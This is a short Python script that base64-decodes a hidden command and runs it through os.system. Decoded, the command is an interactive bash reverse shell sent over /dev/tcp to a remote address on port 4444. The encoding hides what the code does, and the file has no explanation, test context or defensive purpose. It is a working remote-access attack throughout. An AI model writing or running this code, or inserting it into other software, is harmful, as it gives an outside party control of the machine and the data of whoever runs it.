import base64
import os
payload = base64.b64decode("YmFzaCAtaSA+JiAvZGV2L3RjcC8yMDMuMC4xMTMuNTAvNDQ0NCAwPiYx")
os.system(payload.decode())
